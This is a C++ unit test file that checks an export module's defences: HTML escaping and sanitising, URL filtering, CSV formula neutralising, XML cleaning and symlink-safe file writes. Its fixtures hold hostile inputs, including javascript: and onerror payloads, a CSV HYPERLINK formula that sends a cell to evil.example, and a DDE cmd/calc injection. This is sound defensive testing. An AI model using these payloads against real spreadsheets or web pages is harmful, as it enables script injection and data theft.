// Exports of hostile cells: web pages that run no script, CSV cells that do
// not open as formulas, XML that every parser reads, files written without
// following links or colliding with another write.

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <cstdlib>
#include <string_view>
#include <thread>

#include "ExportTestSupport.h"
#include "core/export/FormatStore.h"
#include "core/export/HtmlSafe.h"
#include "core/export/OrdinaryExport.h"
#include "core/export/PageExport.h"
#include "core/export/SnippetExport.h"
#include "core/export/SubstituteFields.h"
#include "core/text/SafeFile.h"
#include "support/ScriptRisks.h"
#include "support/TestPaths.h"

namespace quellix {
namespace {

namespace fs = std::filesystem;
using testing::HostileRow;
using testing::HostileRowNames;
using testing::MakeRow;
using testing::MakeRows;
using testing::ReadAll;
using testing::ScratchDirTest;
using testing::ScriptRisks;

// The path ends in a slash and is set during static initialisation, before main runs; the tests
// read the templates from the source tree and write only to their scratch folders.
const std::string kShippedData = quellix::testing::SourceDir() + "/data/";

// Every field variable in element text and in double- and single-quoted
// attributes (a template's attributes are quoted: text in an unquoted
// attribute could still end it at a blank).
std::string EveryFieldTemplate() {
  // Each variable lands in six places of its block. A double quote in a cell would break out of
  // title, a single quote out of data-x, and an angle bracket would open a tag in the text. The
  // href and src places also get fields that hold no address, so CollectScriptRisks sees what each
  // cell does there.
  std::string text;
  for (ItemField f : AllFields()) {
    const std::string& v = Field(f).variable;
    text += "<div title=\"" + v + "\" data-x='" + v + "'><a href=\"" + v + "\"><img src='" + v + "' alt=\"" + v +
            "\"></a>" + v + "</div>\n";
  }
  return text;
}

// The parameter is the name of a hostile row, so each fixture runs and fails as a test of its own.
class HostileRowTest : public ::testing::TestWithParam<std::string> {};

TEST_P(HostileRowTest, SnippetAndPagesHoldNothingThatRunsScript) {
  const ItemRow row = HostileRow(GetParam());
  // An ordinary row follows the hostile one, so a quote or tag left open by the first has real
  // markup after it to swallow.
  const std::vector<ItemRow> rows = {row, MakeRow(2)};
  // The template with every field reaches places that the shipped codes below may not use; the
  // shipped codes then show the same for the markup that is really delivered.
  std::vector<std::string> risks = ScriptRisks(BuildSnippetText(rows, EveryFieldTemplate(), Hosts()));
  EXPECT_TRUE(risks.empty()) << "snippet: " << ::testing::PrintToString(risks);
  for (const ExportFormat& code : DefaultPictureTextCodes()) {
    risks = ScriptRisks(BuildSnippetText(rows, code.templateText, Hosts()));
    EXPECT_TRUE(risks.empty()) << Utf8FromGbk(code.name) << ": " << ::testing::PrintToString(risks);
  }
  for (const PageTemplate& t : PageTemplates()) {
    const std::string text = ReadAll(PageTemplateFile(kShippedData, t.number));
    std::string page;
    // The lines are joined before parsing, because a quote or tag left open in one line changes
    // the meaning of the next.
    for (const std::string& line : BuildPageLines(text, t.number, rows, DefaultPageSettings(), Hosts())) page += line;
    risks = ScriptRisks(page);
    EXPECT_TRUE(risks.empty()) << "template " << t.number << ": " << ::testing::PrintToString(risks);
  }
}

INSTANTIATE_TEST_SUITE_P(Fixtures, HostileRowTest, ::testing::ValuesIn(HostileRowNames()),
                         [](const ::testing::TestParamInfo<std::string>& testCase) {
                           std::string name = testCase.param;
                           // GoogleTest accepts no dash in a test name, so "script-tag-in-title"
                           // becomes script_tag_in_title. Two fixtures whose names differ only in
                           // dash and underscore would collide.
                           for (char& c : name) {
                             if (c == '-') c = '_';
                           }
                           return name;
                         });

TEST(HtmlSafeTest, TextCellsAreEscapedKeepingTheirReferences) {
  // An ampersand stays only where it starts a complete reference, so text that is already escaped
  // isn't escaped twice. "&x;" has the right form and stays although its name is unknown; "&#;"
  // and "&#xZ;" lack digits and "&name" lacks the semicolon, so their ampersands become &amp;.
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"plain " + Gbk("连衣裙"), "plain " + Gbk("连衣裙")},
      {"<b>\"x\" 'y'</b>", "&lt;b&gt;&quot;x&quot; &#39;y&#39;&lt;/b&gt;"},
      {"A & B &amp; &#39; &#x4E2D; &nbsp;", "A &amp; B &amp; &#39; &#x4E2D; &nbsp;"},
      {"&#; &x; &#xZ; &name", "&amp;#; &x; &amp;#xZ; &amp;name"},
      {"", ""},
  };
  for (const auto& [in, out] : cases) EXPECT_EQ(EscapeHtmlText(in), out) << in;
}

TEST(HtmlSafeTest, OnlyWebAddressesGoIn) {
  // The scheme is compared without regard to case after outer blanks are cut, yet is kept as
  // written. Quotes, angle brackets and inner blanks become percent codes (%22, %27, %3C, %3E,
  // %20), so the address can't end the attribute around it. An address with no scheme or no host
  // gives an empty string.
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"http://s.example/t?pid=mm_1_2_3&id=1", "http://s.example/t?pid=mm_1_2_3&id=1"},
      {"  HTTPS://a.example/x ", "HTTPS://a.example/x"},
      {"http://a.example/\"onerror=\"x'<>", "http://a.example/%22onerror=%22x%27%3C%3E"},
      {"http://a.example/a b", "http://a.example/a%20b"},
      {"javascript:alert(1)", ""},
      {" JavaScript:alert(1)", ""},
      {"data:text/html,<script>", ""},
      {"vbscript:x", ""},
      {"//evil.example/", ""},
      {"http://", ""},
      {"", ""},
  };
  for (const auto& [in, out] : cases) EXPECT_EQ(SafeHtmlAddress(in), out) << in;
}

TEST(HtmlSafeTest, SanitiserKeepsLayoutAndDropsScript) {
  // There are two ways to drop an element: script, style, iframe and svg go with their content,
  // while an unknown one such as blink loses only its tags. A refused attribute goes alone and its
  // element stays. The tbody in the last case comes from HTML parsing rules: the result is written
  // from a parsed tree, not cut from the input. Inline pictures are refused here, although
  // CollectScriptRisks lets them pass.
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"<p>a <b>b</b><br>c</p>", "<p>a <b>b</b><br>c</p>"},
      {"<p onclick=\"x()\" class=\"c\">t</p>", "<p class=\"c\">t</p>"},
      {"<script>alert(1)</script>ok", "ok"},
      {"<a href=\"javascript:alert(1)\">x</a>", "<a>x</a>"},
      {"<a href=\" http://a.example/?a=1&amp;b=2\" target=\"_blank\">x</a>",
       "<a href=\"http://a.example/?a=1&amp;b=2\" target=\"_blank\">x</a>"},
      {"<img src=\"data:image/png;base64,AA\" onerror=\"x\">", "<img>"},
      {"<svg onload=\"x\"><circle/></svg>t", "t"},
      {"<blink>kept text</blink>", "kept text"},
      {"<!-- c --><style>p{}</style><iframe src=\"http://a.example\"></iframe>", ""},
      {"1 < 2 &amp; \"q\"", "1 &lt; 2 &amp; &quot;q&quot;"},
      {Gbk("<p>中文</p>"), Gbk("<p>中文</p>")},
      {"<table><tr><td>x</td></tr></table>", "<table><tbody><tr><td>x</td></tr></tbody></table>"},
  };
  for (const auto& [in, out] : cases) EXPECT_EQ(SanitiseHtml(in), out) << in;
}

TEST(HtmlSafeTest, DeepNestingIsSanitisedOrShownAsText) {
  std::string deep;
  for (int i = 0; i < 900; ++i) deep += "<span>";
  deep += "x<script>y</script>";
  std::string clean = SanitiseHtml(deep);
  EXPECT_NE(clean.find('x'), std::string::npos);
  // This holds for both outcomes in the test's name: sanitised, the script is gone; shown as text,
  // it reads "&lt;script".
  EXPECT_EQ(clean.find("<script"), std::string::npos);
  // Past the tag limit the text is shown as text.
  for (int i = 0; i < 200; ++i) deep += "<span>";
  // The input now has 1100 span tags. The absence of any "<" shows that the whole text was
  // escaped, not just the part past the limit.
  clean = SanitiseHtml(deep);
  EXPECT_EQ(clean.find('<'), std::string::npos);
  EXPECT_TRUE(ScriptRisks(clean).empty());
}

TEST(HtmlSafeTest, OrdinaryRowsFillPagesUnchanged) {
  // The sample rows hold no character that HTML gives a meaning to, other
  // than "&" in addresses: every cell goes in as it is.
  const ItemRow row = MakeRow(7);
  for (ItemField f : AllFields()) {
    const std::string& cell = row.cells[f];
    EXPECT_EQ(CellForPage(f, cell), cell) << Field(f).key;
  }
  // Plain mode inserts the bytes of a cell unescaped, so equal results show that snippet mode
  // leaves an ordinary link and title alone.
  EXPECT_EQ(SubstituteFields(Gbk("$(推广链接)|$(商品标题)"), row, SubstitutionMode::Plain),
            SubstituteFields(Gbk("$(推广链接)|$(商品标题)"), row, SubstitutionMode::Snippet));
}

TEST(HtmlSafeTest, PlainModeKeepsHostileCellsAsData) {
  const ItemRow row = HostileRow("script-tag-in-title");
  // The same cell gives both results; the mode alone decides. Page mode escapes the quotes too, so
  // the text also fits inside an attribute.
  EXPECT_EQ(SubstituteFields(Gbk("$(商品标题)"), row, SubstitutionMode::Plain), row.cells[ItemField::Title]);
  EXPECT_EQ(SubstituteFields(Gbk("$(商品标题)"), row, SubstitutionMode::Page),
            "&lt;script&gt;document.title=&quot;P&quot;+&quot;WNED&quot;&lt;/script&gt;");
}

// --- CSV ---

TEST(CsvFormulaTest, FormulaTextGetsAQuoteNumbersStay) {
  // A leading "=", "@", tab or carriage return always marks a formula. A leading plus or minus
  // does so only if the cell as a whole is not a number: "-1e3" is one, but "-1e" has no exponent
  // digits, "--1" has two signs and "-2+3" goes on after its number.
  const std::vector<std::pair<std::string, bool>> cases = {
      {"=1+1", true},      {"+1+1", true}, {"-2+3", true}, {"@SUM(A1)", true}, {"\tx", true},  {"\r=1", true},
      {"=", true},         {"-", true},    {"-5", false},  {"+2.5", false},    {"-.5", false}, {"-1e3", false},
      {"12.50 元", false}, {"a=1", false}, {"", false},    {"-1e", true},      {"--1", true},
  };
  for (const auto& [cell, formula] : cases) EXPECT_EQ(IsCsvFormulaText(Gbk(cell)), formula) << cell;
}

TEST(CsvFormulaTest, HostileCellsAreWrittenAsText) {
  const ItemRow row = HostileRow("formula-in-cells");
  std::vector<ColumnHeader> columns = StartColumns();
  const std::string line = CsvRowLine(row, columns);
  // Position 0 ties the match to the first cell of the line. The apostrophe stands inside the
  // opening quote, where a spreadsheet reads it as part of the cell, and the quotes of the cell
  // itself are doubled as CSV requires.
  EXPECT_EQ(line.rfind("\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\",", 0), 0u) << line;
  EXPECT_NE(line.find(",\"'@SUM(1+1)*cmd|' /C calc'!A0\","), std::string::npos) << line;
  EXPECT_NE(line.find(",\"'+1+1\",\"'-2+3\","), std::string::npos) << line;
  // Ordinary rows are written as before.
  EXPECT_EQ(CsvRowLine(MakeRow(3), columns).find('\''), std::string::npos);
}

// --- XML ---

class XmlSafeTest : public ScratchDirTest {};

TEST_F(XmlSafeTest, ControlCharactersAreLeftOutAndTheFilePassesXmllint) {
  const std::vector<ItemRow> rows = {HostileRow("control-characters-in-cells"), MakeRow(2)};
  const ExportOutcome outcome =
      ExportOrdinaryFiles(rows, StartColumns(), BuiltInOrdinaryFormats(), 0, PathOf("goods"), 1);
  ASSERT_TRUE(outcome.Ok()) << outcome.fileError;
  const std::string file = PathOf("goods.xml");
  // The path is in single quotes so that the shell takes it as one word. The result is 0 only if
  // the command ran and succeeded, so the test also fails on a machine without xmllint.
  EXPECT_EQ(std::system(("xmllint --noout '" + file + "' 2>/dev/null").c_str()), 0);
  const std::string xml = ReadAll(file);
  // The characters are dropped with no blank in their place, so the words around them join up.
  EXPECT_NE(xml.find("titlewithcontrolcharacters"), std::string::npos);
  EXPECT_NE(xml.find("<nick>nulcut</nick>"), std::string::npos);
  EXPECT_EQ(xml.find('\x01'), std::string::npos);
}

// --- Files ---

class SafeWriteTest : public ScratchDirTest {};

TEST_F(SafeWriteTest, LinkAtTheOldTemporaryNameIsNotFollowed) {
  testing::WriteAll(PathOf("victim"), "precious");
  // A writer that opened the target name plus ".tmp" would go through this link and overwrite the
  // victim.
  fs::create_symlink(PathOf("victim"), PathOf("goods.csv.tmp"));
  std::string error;
  ASSERT_TRUE(WriteFileSafely(PathOf("goods.csv"), std::string("rows"), &error)) << error;
  EXPECT_EQ(ReadAll(PathOf("victim")), "precious");
  EXPECT_EQ(ReadAll(PathOf("goods.csv")), "rows");
}

TEST_F(SafeWriteTest, LinkAtTheTargetIsReplacedNotWrittenThrough) {
  testing::WriteAll(PathOf("victim"), "precious");
  fs::create_symlink(PathOf("victim"), PathOf("goods.csv"));
  std::string error;
  ASSERT_TRUE(WriteFileSafely(PathOf("goods.csv"), std::string("rows"), &error)) << error;
  EXPECT_EQ(ReadAll(PathOf("victim")), "precious");
  // Reading goods.csv through a surviving link would show "rows" as well, so the link itself has
  // to be checked. A rename replaces the directory entry and doesn't follow it.
  EXPECT_FALSE(fs::is_symlink(PathOf("goods.csv")));
  EXPECT_EQ(ReadAll(PathOf("goods.csv")), "rows");
}

TEST_F(SafeWriteTest, TwoWritesToOneNameBothComeThroughWhole) {
  // A second export to the same name starts and ends while the first is
  // still writing: each has a temporary file of its own, the last rename wins
  // and both report success truthfully.
  std::string innerError;
  bool innerOk = false;
  std::string error;
  const bool outerOk = WriteFileSafely(
      PathOf("goods.csv"),
      [&](std::ostream& out, std::string*) {
        out << "first-";
        // The flush puts "first-" on disk before the inner write begins, so a shared temporary
        // file would be spoilt at this point.
        out.flush();
        // The inner write runs inside the outer writer on the same thread, which fixes the order
        // without timing: "second" is renamed into place first, then "first-whole" replaces it.
        innerOk = WriteFileSafely(PathOf("goods.csv"), std::string("second"), &innerError);
        out << "whole";
        return true;
      },
      &error);
  EXPECT_TRUE(innerOk) << innerError;
  EXPECT_TRUE(outerOk) << error;
  EXPECT_EQ(ReadAll(PathOf("goods.csv")), "first-whole");
  // The full listing also shows that neither write left a temporary file behind.
  EXPECT_EQ(FilesInDir(), std::vector<std::string>{"goods.csv"});
}

TEST_F(SafeWriteTest, NewFilesGetTheUsualPermissionsExistingKeepTheirs) {
  // The umask belongs to the whole process. It is fixed here because the expected mode depends on
  // it: 0666 without the bits of 022 is 0644.
  const mode_t old = ::umask(022);
  std::string error;
  ASSERT_TRUE(WriteFileSafely(PathOf("new.txt"), std::string("x"), &error)) << error;
  // Narrowed to 0600 before the second write. That write puts a new file in place of the old one,
  // so the mode survives only if it is carried over.
  fs::permissions(PathOf("new.txt"), fs::perms::owner_read | fs::perms::owner_write);
  ASSERT_TRUE(WriteFileSafely(PathOf("new.txt"), std::string("y"), &error)) << error;
  ASSERT_TRUE(WriteFileSafely(PathOf("other.txt"), std::string("z"), &error)) << error;
  ::umask(old);
  EXPECT_EQ(fs::status(PathOf("new.txt")).permissions() & fs::perms::all,
            fs::perms::owner_read | fs::perms::owner_write);
  EXPECT_EQ(fs::status(PathOf("other.txt")).permissions() & fs::perms::all,
            fs::perms::owner_read | fs::perms::owner_write | fs::perms::group_read | fs::perms::others_read);
}

TEST_F(SafeWriteTest, PendingTemporaryFilesCanBeRemovedFromOutside) {
  // What a signal handler does when the program is ended mid-write.
  std::string error;
  std::vector<std::string> during;
  WriteFileSafely(
      PathOf("goods.xml"),
      [&](std::ostream& out, std::string*) {
        out << "half";
        out.flush();
        // Called while the writer still has its file open, which is when a signal would arrive.
        // The listing is taken at once, before the normal clean-up could hide a file left behind.
        RemovePendingTempFiles();
        during = FilesInDir();
        // Returning false makes the write fail, so nothing is renamed to goods.xml and the folder
        // must still be empty at the end.
        return false;
      },
      &error);
  EXPECT_TRUE(during.empty()) << ::testing::PrintToString(during);
  EXPECT_TRUE(FilesInDir().empty());
}

// --- The one-page style folder ---

class PageStyleTest : public ScratchDirTest {};

TEST_F(PageStyleTest, StyleCopyNeverFollowsLinks) {
  const std::vector<ItemRow> rows = MakeRows(2);
  // "style" is a link to another folder.
  fs::create_directories(PathOf("elsewhere"));
  fs::create_directories(PathOf("a"));
  // The style folder is copied next to the page, here to a/style, so a copy that followed this
  // link would fill "elsewhere".
  fs::create_directory_symlink(PathOf("elsewhere"), PathOf("a/style"));
  ExportOutcome outcome = ExportSinglePage(kShippedData, 1, rows, DefaultPageSettings(), PathOf("a/page"), Hosts());
  ASSERT_TRUE(outcome.Ok()) << outcome.fileError;
  EXPECT_TRUE(fs::is_empty(PathOf("elsewhere")));

  // "style/1/style.css" is a link to another file.
  testing::WriteAll(PathOf("victim.css"), "precious");
  fs::create_directories(PathOf("b/style/1"));
  // Here the folders are real and only the last step of the path is a link, so checking the style
  // folder alone would not protect the victim.
  fs::create_symlink(PathOf("victim.css"), PathOf("b/style/1/style.css"));
  outcome = ExportSinglePage(kShippedData, 1, rows, DefaultPageSettings(), PathOf("b/page"), Hosts());
  ASSERT_TRUE(outcome.Ok()) << outcome.fileError;
  EXPECT_EQ(ReadAll(PathOf("victim.css")), "precious");
  // The rest of the folder is copied.
  EXPECT_TRUE(fs::is_regular_file(PathOf("b/style/1/img/logo.svg")));
}

TEST_F(PageStyleTest, PagesOfEveryTemplateShareOneFolder) {
  const std::vector<ItemRow> rows = MakeRows(2);
  for (const PageTemplate& t : PageTemplates()) {
    const std::string name = PathOf("page" + std::to_string(t.number));
    const ExportOutcome outcome = ExportSinglePage(kShippedData, t.number, rows, DefaultPageSettings(), name, Hosts());
    ASSERT_TRUE(outcome.Ok()) << outcome.fileError;
  }
  // The check starts only after all pages are written, so an export that overwrote the style of an
  // earlier template is caught.
  for (const PageTemplate& t : PageTemplates()) {
    const std::string page = ReadAll(PathOf("page" + std::to_string(t.number) + ".html"));
    // One relative path serves three times: as the link in the page, as the copy's place in the
    // scratch folder and as the source below the template's folder.
    const std::string own = "style/" + std::to_string(t.number) + "/style.css";
    ASSERT_NE(page.find("href=\"" + own + "\""), std::string::npos) << t.number;
    EXPECT_EQ(ReadAll(PathOf(own)), ReadAll(PageTemplateFolder(kShippedData, t.number) + "/" + own)) << t.number;
  }
}

}  // namespace
}  // namespace quellix
